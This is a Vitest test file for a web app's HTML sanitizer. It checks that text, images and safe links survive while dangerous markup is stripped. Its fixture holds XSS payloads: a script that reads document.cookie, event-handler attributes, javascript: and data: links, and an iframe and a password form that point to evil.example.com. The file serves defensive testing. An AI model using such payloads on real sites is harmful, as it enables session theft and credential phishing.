// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { webSanitizer } from '@/platform/web/sanitizer'

const hostile = [
  '<h2>用户协议</h2>',
  '<script>window.stolen = document.cookie</script>',
  '<img src="https://cdn.example.com/a.png" onerror="window.stolen = 1" alt="图">',
  '<p onclick="steal()">第一条 <a href="javascript:steal()">点此</a> <a href="https://example.com/">官网</a></p>',
  '<a href="data:text/html,<script>steal()</script>">数据链接</a>',
  '<iframe src="https://evil.example.com/"></iframe>',
  '<form action="https://evil.example.com/"><input name="pwd"></form>',
  '<svg><script>steal()</script></svg>',
].join('')

function parse(html: string) {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

describe('sanitizer for service markup', () => {
  it('keeps the text, headings and pictures of a hostile document and drops everything that runs', async () => {
    const box = parse(await webSanitizer.html(hostile))
    expect(box.textContent).toContain('用户协议')
    expect(box.textContent).toContain('第一条')
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://cdn.example.com/a.png')
    expect(box.querySelectorAll('script, iframe, form, input')).toHaveLength(0)
    const attrs = Array.from(box.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes).map((a) => a.name))
    expect(attrs.filter((a) => a.startsWith('on'))).toEqual([])
    const hrefs = Array.from(box.querySelectorAll('a')).map((a) => a.getAttribute('href'))
    expect(hrefs.filter((h) => h && /^(javascript|data):/i.test(h))).toEqual([])
    expect(hrefs).toContain('https://example.com/')
  })

  it('opens kept links beside the app', async () => {
    const a = parse(await webSanitizer.html('<a href="https://example.com/">官网</a>')).querySelector('a')!
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it.each([['', ''], ['纯文本', '纯文本']])('passes %j through as text', async (input, out) => {
    expect(await webSanitizer.html(input)).toBe(out)
  })
})
